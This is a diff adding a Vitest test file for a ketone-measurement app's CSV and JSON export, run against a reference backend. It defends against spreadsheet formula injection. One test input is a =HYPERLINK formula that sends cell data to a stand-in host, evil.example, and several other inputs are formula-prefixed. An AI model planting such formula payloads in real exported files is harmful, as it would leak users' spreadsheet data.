@@ -1,0 +1,218 @@
+// The measurement export: the CSV writer against a standard CSV parser with hostile texts, and the
+// export workflow against the reference backend (real HTTP, a real SQLite file).
+import { mkdtempSync, rmSync } from 'node:fs';
+import { tmpdir } from 'node:os';
+import { join } from 'node:path';
+import { parse } from 'csv-parse/sync';
+import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
+import { createBackend, type Backend } from '../../server/src/app';
+import { makeMemoryLog } from '../../server/src/log';
+import { createUser } from '../account';
+import { addMeasurement } from '../history';
+import { makeTestStore, useApiBaseUrl } from '../test/backendSupport';
+import {
+  CSV_HEADER,
+  exportMeasurements,
+  exportRows,
+  measurementsCsv,
+  type ExportRow,
+  type ExportWords,
+} from '.';
+
+const WORDS: ExportWords = {
+  bands: { notInKetosis: 'Not in ketosis', mildKetosis: 'Mild ketosis', inKetosis: 'In ketosis' },
+  device: 'Device',
+  manual: 'Manual entry',
+};
+const BASELINE = { notKetosis: 10, ketosis: 25 };
+
+const readCsv = (text: string): string[][] => parse(text, { bom: true });
+
+const row = (tags: string[], over: Partial<ExportRow> = {}): ExportRow => ({
+  created: '2026-03-29T08:15:00+02:00',
+  ppm: 12,
+  mmol: '0.40',
+  band: 'mildKetosis',
+  tags,
+  source: 'device',
+  ...over,
+});
+
+describe('the CSV writer', () => {
+  // [text, what a spreadsheet shows]: a text that would run as a formula keeps an apostrophe.
+  const hostile: [string, string][] = [
+    ['eggs, bacon', 'eggs, bacon'],
+    ['the "big" breakfast', 'the "big" breakfast'],
+    ['first line\nsecond line', 'first line\nsecond line'],
+    ['ends with CR LF\r\n', 'ends with CR LF\r\n'],
+    [
+      '=HYPERLINK("http://evil.example/?d="&A1,"click")',
+      `'=HYPERLINK("http://evil.example/?d="&A1,"click")`,
+    ],
+    ['+1+1', "'+1+1"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['coffee ☕ 🥑🥓', 'coffee ☕ 🥑🥓'],
+    ['صيام متقطع', 'صيام متقطع'],
+    ['\u202Eevil\u202C', '\u202Eevil\u202C'],
+    ['mid=dle', 'mid=dle'],
+  ];
+
+  it.each(hostile)('reads %j back as the same text', (text, shown) => {
+    const cells = readCsv(measurementsCsv([row([text])], WORDS));
+    expect(cells).toHaveLength(2);
+    expect(cells[0]).toEqual([...CSV_HEADER]);
+    expect(cells[1]).toEqual([
+      '2026-03-29T08:15:00+02:00',
+      '12',
+      '0.40',
+      'Mild ketosis',
+      shown,
+      'Device',
+    ]);
+  });
+
+  it('joins tags with ";", leaves no cell a formula, ends lines with CR LF and starts with a BOM', () => {
+    const rows = [
+      row(['Breakfast', 'Fasting']),
+      row([], { source: 'manual', ppm: 0, mmol: '0.00', band: 'notInKetosis' }),
+      row(['=1', 'later'], { ppm: 31, mmol: '1.03', band: 'inKetosis' }),
+    ];
+    const text = measurementsCsv(rows, WORDS);
+    expect(text.startsWith('\uFEFFdate,ppm,mmol/L,band,tags,source\r\n')).toBe(true);
+    expect(text.endsWith('\r\n')).toBe(true);
+    const cells = readCsv(text).slice(1);
+    expect(cells.map((cells) => cells[4])).toEqual(['Breakfast;Fasting', '', "'=1;later"]);
+    expect(cells.map((cells) => cells[5])).toEqual(['Device', 'Manual entry', 'Device']);
+    expect(cells.flat().filter((cell) => /^[=+\-@]/.test(cell))).toEqual([]);
+  });
+});
+
+describe('the export rows', () => {
+  it('dates every entry with its offset, keeps the instant, skips what cannot be read, oldest first', () => {
+    const payload = {
+      measurements: [
+        {
+          breathValue: 30,
+          created: '2026-07-01T10:00:00.000Z',
+          tags: [{ text: 'b' }],
+          usedDevice: true,
+        },
+        { breathValue: 5, created: '2026-01-15T23:30:00.000Z', tags: [], usedDevice: false },
+        { breathValue: null, created: '2026-02-01T10:00:00.000Z' },
+        { breathValue: 8, created: 'not a date' },
+        'junk',
+      ],
+    };
+    const rows = exportRows(payload, BASELINE);
+    expect(
+      rows.map(({ ppm, mmol, band, source, tags }) => ({ ppm, mmol, band, source, tags })),
+    ).toEqual([
+      { ppm: 5, mmol: '0.17', band: 'notInKetosis', source: 'manual', tags: [] },
+      { ppm: 30, mmol: '1.00', band: 'inKetosis', source: 'device', tags: ['b'] },
+    ]);
+    for (const { created } of rows)
+      expect(created).toMatch(/^\d{4}-\d\d-\d\dT\d\d:\d\d:\d\d(?:[+-]\d\d:\d\d|Z)$/);
+    expect(rows.map(({ created }) => new Date(created).toISOString())).toEqual([
+      '2026-01-15T23:30:00.000Z',
+      '2026-07-01T10:00:00.000Z',
+    ]);
+  });
+});
+
+describe('exporting against the reference backend', () => {
+  let backend: Backend;
+  let folder: string;
+  let restoreUrl: () => void;
+  beforeAll(async () => {
+    folder = mkdtempSync(join(tmpdir(), 'sprivale-export-'));
+    backend = await createBackend({
+      storage: { kind: 'sqlite', file: join(folder, 'app.db') },
+      appDir: join(folder, 'no-app'),
+      log: makeMemoryLog(),
+    });
+    restoreUrl = useApiBaseUrl(`${await backend.listen(0)}api/`);
+  });
+  afterAll(async () => {
+    restoreUrl();
+    await backend.close();
+    rmSync(folder, { recursive: true, force: true });
+  });
+
+  let people = 0;
+  async function signedIn() {
+    people += 1;
+    const app = makeTestStore();
+    app.store.dispatch(
+      createUser({
+        firstName: 'Ada',
+        lastName: 'Lovelace',
+        birthDate: '1990-12-10',
+        height: 170,
+        email: `export${people}@example.com`,
+        password: 'analytical engine',
+      }),
+    );
+    await vi.waitFor(() =>
+      expect(app.store.getState().user.loginToken).toEqual(expect.any(String)),
+    );
+    return { ...app, loginToken: app.store.getState().user.loginToken as string };
+  }
+
+  it('writes every measurement of the backend, with the band and the source, as CSV and as JSON', async () => {
+    const { store, platform, loginToken } = await signedIn();
+    const entries = [
+      { breathValue: 4, usedDevice: true, tags: [{ text: '=HYPERLINK("x")' }, { text: 'a, "b"' }] },
+      { breathValue: 18, usedDevice: false, tags: [] },
+      { breathValue: 40, usedDevice: true, tags: [{ text: 'صيام 🥑' }] },
+    ];
+    for (const entry of entries) {
+      store.dispatch(addMeasurement({ loginToken, ...entry, deviceId: 'SPRIVALE-1', baseline: 3 }));
+      await vi.waitFor(() => expect(store.getState().measurementsState.isPending).toBe(false));
+    }
+    await vi.waitFor(() => expect(Object.keys(store.getState().measurements)).toHaveLength(3));
+
+    store.dispatch(exportMeasurements({ format: 'csv' }));
+    await vi.waitFor(() => expect(platform.fileExport.saved).toHaveLength(1));
+    const [csv] = platform.fileExport.saved;
+    expect(csv!.name).toMatch(/^sprivale-measurements-\d{4}-\d\d-\d\d\.csv$/);
+    expect(csv!.mimeType).toBe('text/csv');
+    const cells = readCsv(csv!.text).slice(1);
+    expect(
+      cells.map(([, ppm, mmol, band, tags, source]) => [ppm, mmol, band, tags, source]),
+    ).toEqual([
+      ['4', '0.13', 'Not in ketosis', `'=HYPERLINK("x");a, "b"`, 'Device'],
+      ['18', '0.60', 'Mild ketosis', '', 'Manual entry'],
+      ['40', '1.33', 'In ketosis', 'صيام 🥑', 'Device'],
+    ]);
+
+    store.dispatch(exportMeasurements({ format: 'json' }));
+    await vi.waitFor(() => expect(platform.fileExport.saved).toHaveLength(2));
+    const json = JSON.parse(platform.fileExport.saved[1]!.text) as {
+      measurements: { ppm: number; mmolPerL: number; tags: string[]; source: string }[];
+    };
+    expect(
+      json.measurements.map(({ ppm, mmolPerL, tags, source }) => ({ ppm, mmolPerL, tags, source })),
+    ).toEqual([
+      { ppm: 4, mmolPerL: 0.13, tags: ['=HYPERLINK("x")', 'a, "b"'], source: 'device' },
+      { ppm: 18, mmolPerL: 0.6, tags: [], source: 'manual' },
+      { ppm: 40, mmolPerL: 1.33, tags: ['صيام 🥑'], source: 'device' },
+    ]);
+  });
+
+  it('tells the user when there is nothing to export, and when the file could not be saved', async () => {
+    const { store, platform, dialogs, loginToken } = await signedIn();
+    store.dispatch(exportMeasurements({ format: 'csv' }));
+    await vi.waitFor(() => expect(dialogs.shown).toHaveLength(1));
+    expect(dialogs.shown[0]!.message).toBe('There are no measurements to export yet.');
+
+    store.dispatch(addMeasurement({ loginToken, breathValue: 9, usedDevice: false, tags: [] }));
+    await vi.waitFor(() => expect(Object.keys(store.getState().measurements)).toHaveLength(1));
+    platform.fileExport.failure = new Error('No space left on device');
+    store.dispatch(exportMeasurements({ format: 'csv' }));
+    await vi.waitFor(() => expect(dialogs.shown).toHaveLength(2));
+    expect(dialogs.shown[1]!.message).toBe('The file could not be saved. Please try again.');
+    expect(platform.fileExport.saved).toEqual([]);
+  });
+});
